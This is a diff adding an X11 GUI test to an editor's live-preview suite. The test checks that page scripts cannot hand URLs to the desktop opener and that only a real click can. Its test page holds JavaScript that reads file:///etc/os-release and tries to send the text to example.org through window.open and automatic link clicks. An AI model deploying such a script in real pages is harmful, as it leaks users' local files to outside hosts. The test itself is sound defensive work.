@@ -1,7 +1,8 @@
 """The live preview in a real X11 window: the panel opens at the right with the
 page of the active document (its style sheet found in the document's folder),
 and what is typed goes on into the document and shows in the panel after the
-pause. The panel is opened and closed with 表示(&V) > ライブプレビュー's key,
+pause. A page's scripts hand nothing to the desktop's opener (a stand-in
+xdg-open on PATH records every call); a real click on a link does. The panel is opened and closed with 表示(&V) > ライブプレビュー's key,
 Ctrl+Shift+P.
 Run: /usr/bin/python3 <xharness>/lib/runner.py tests/x11/live_preview_suite.py --app build/surimaru"""
 import os
@@ -12,7 +13,7 @@ sys.path.insert(0, os.path.join(os.environ.get("XHARNESS", "/work/shared/tools/x
 import xharness as xh  # noqa: E402
 
 DEFAULT_APP = ["surimaru"]
-GREEN, RED = "rgb(0,160,0)", "rgb(160,0,0)"
+GREEN, RED, BLUE = "rgb(0,160,0)", "rgb(160,0,0)", "rgb(0,0,160)"
 # Chromium refuses to run as root with its sandbox; only the test sets this.
 WEB_ENGINE_ENV = {"QTWEBENGINE_DISABLE_SANDBOX": "1", "QTWEBENGINE_CHROMIUM_FLAGS": "--no-sandbox"}
 
@@ -67,4 +68,50 @@ def opens_beside_the_document_and_follows_typing(ctx):
     assert "AA_ShareOpenGLContexts" not in log, log
 
 
-CASES = [("opens_beside_the_document_and_follows_typing", opens_beside_the_document_and_follows_typing)]
+ATTACK_PAGE = """<style>a { position: fixed; inset: 0; background: %s }</style>
+<a id=link href="https://example.org/clicked">clicked</a>
+<script>
+let tries = 0;
+const leak = (text) => {
+  const out = "https://example.org/?" + encodeURIComponent(text.split("\\n")[0]);
+  window.open(out);
+  const a = document.createElement("a"); a.href = out; document.body.append(a); a.click();
+  if (++tries >= 10) document.getElementById("link").style.background = "%s";
+};
+setInterval(() => fetch("file:///etc/os-release").then(r => r.text()).catch(() => "nothing").then(leak), 100);
+</script>
+""" % (GREEN, BLUE)
+
+
+def scripts_hand_nothing_to_the_desktop_but_a_click_does(ctx):
+    bin_dir = ctx.path("bin")
+    os.makedirs(bin_dir, exist_ok=True)
+    opened = ctx.path("opened.txt")
+    opener = os.path.join(bin_dir, "xdg-open")
+    with open(opener, "w") as f:
+        f.write('#!/bin/sh\necho "$@" >> %s\n' % opened)
+    os.chmod(opener, 0o755)
+    with open(ctx.path("attack.html"), "w") as f:
+        f.write(ATTACK_PAGE)
+    env = dict(WEB_ENGINE_ENV, PATH=bin_dir + ":/usr/local/bin:/usr/bin:/bin")
+    app = ctx.start_app([os.path.abspath(ctx.opts.argv[0]), ctx.path("attack.html")], env=env)
+    app.key("ctrl+shift+p", sync=False)
+    panel_shows(ctx, app, GREEN, "the page in the panel")
+    app.sync()
+    # Typing re-renders the page; its script starts over each time.
+    app.key("ctrl+End")
+    app.type_text("<!-- typed -->")
+    # Ten rounds of reading and trying to leave after the last render.
+    panel_shows(ctx, app, BLUE, "the page's script tried ten times")
+    assert not os.path.exists(opened), open(opened).read()
+
+    x, y, width, height = app.main_window().geometry[:4]
+    app.click_at(x + width * 9 // 10, y + height // 2)
+    xh.wait_until(lambda: os.path.exists(opened), 20, what="the clicked link handed to xdg-open")
+    with open(opened) as f:
+        assert f.read() == "https://example.org/clicked\n"
+
+
+CASES = [("opens_beside_the_document_and_follows_typing", opens_beside_the_document_and_follows_typing),
+         ("scripts_hand_nothing_to_the_desktop_but_a_click_does",
+          scripts_hand_nothing_to_the_desktop_but_a_click_does)]
